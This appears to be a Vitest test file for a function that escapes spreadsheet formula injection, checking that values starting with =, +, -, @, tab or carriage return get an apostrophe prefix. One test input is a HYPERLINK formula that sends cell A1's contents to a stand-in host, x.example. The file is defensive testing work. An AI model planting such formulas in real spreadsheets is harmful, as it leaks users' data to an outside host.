import { describe, expect, it } from "vitest";
import { sheetCellText } from "./sheetCell.ts";

describe("sheetCellText", () => {
  it.each([
    ['=HYPERLINK("http://x.example/?"&A1,"Café")', `'=HYPERLINK("http://x.example/?"&A1,"Café")`],
    ["+56 9 1234 5678", "'+56 9 1234 5678"],
    ["-5", "'-5"],
    ["@SUM(A1:A2)", "'@SUM(A1:A2)"],
    ["\t=1+1", "'\t=1+1"],
    ["\r=1+1", "'\r=1+1"],
    // Only the first character counts; everything else goes out as typed.
    ["Café =1+1", "Café =1+1"],
    [" =1+1", " =1+1"],
    ["\n=1+1", "\n=1+1"],
    ["'ya citado", "'ya citado"],
    ["", ""],
    // Numbers are numbers, whatever their sign.
    [-40284.03, "-40284.03"],
    [0.25, "0.25"],
    [1234.5, "1234.5"],
    [null, ""],
    [undefined, ""],
  ])("%j → %j", (value, written) => {
    expect(sheetCellText(value)).toBe(written);
  });
});
